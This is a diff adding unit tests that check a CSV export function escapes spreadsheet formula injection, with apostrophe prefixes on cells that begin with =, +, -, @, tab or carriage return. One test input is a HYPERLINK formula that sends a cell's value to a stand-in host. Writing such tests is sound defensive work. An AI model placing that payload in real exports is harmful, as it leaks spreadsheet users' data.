@@ -63,6 +63,45 @@ describe('countSheetCsv rows', () => {
   });
 });
 
+describe('countSheetCsv cells a spreadsheet could run', () => {
+  const hyperlink = '=HYPERLINK("http://x.test/?leak="&A2,"Click")';
+  const named = (cell: string) => `RM-1,${cell},Raw Materials,kg,1,10,10.00`;
+  it.each<[string, Partial<ProductRecord>, string]>([
+    ['=1+2', { name: '=1+2' }, named("'=1+2")],
+    ['+SUM(1,2)', { name: '+SUM(1,2)' }, named(`"'+SUM(1,2)"`)],
+    ['-2+3', { name: '-2+3' }, named("'-2+3")],
+    ['@A1', { name: '@A1' }, named("'@A1")],
+    ['tab-led', { name: '\t=1+2' }, named("'\t=1+2")],
+    ['CR-led', { name: '\r=1+2' }, named(`"'\r=1+2"`)],
+    ['a link that leaks a cell', { name: hyperlink }, named(`"'${hyperlink.replace(/"/g, '""')}"`)],
+    ['inside, not leading', { name: 'Rod =1+2 -3' }, named('Rod =1+2 -3')],
+    [
+      'a formula in the code',
+      { default_code: '=cmd' },
+      "'=cmd,Steel Rod,Raw Materials,kg,1,10,10.00",
+    ],
+    [
+      'a formula in the unit',
+      { uom_id: [1, '@kg'] },
+      "RM-1,Steel Rod,Raw Materials,'@kg,1,10,10.00",
+    ],
+  ])('%s', (_name, over, line) => {
+    expect(rowOf({ entered_qty: 1, ...over })).toBe(line);
+  });
+
+  it.each<[string, Partial<ProductRecord>, string]>([
+    ['a negative count', { entered_qty: -2 }, 'RM-1,Steel Rod,Raw Materials,kg,-2,10,-20.00'],
+    [
+      'a negative price',
+      { entered_qty: 1, standard_price: -3 },
+      'RM-1,Steel Rod,Raw Materials,kg,1,-3,-3.00',
+    ],
+    ['a positive count', { entered_qty: 5 }, 'RM-1,Steel Rod,Raw Materials,kg,5,10,50.00'],
+  ])('keeps %s a number', (_name, over, line) => {
+    expect(rowOf(over)).toBe(line);
+  });
+});
+
 describe('countSheetCsv file', () => {
   const data = {
     rawMaterials: [product({ id: 1, entered_qty: 2 }), product({ id: 2, default_code: 'RM-2' })],
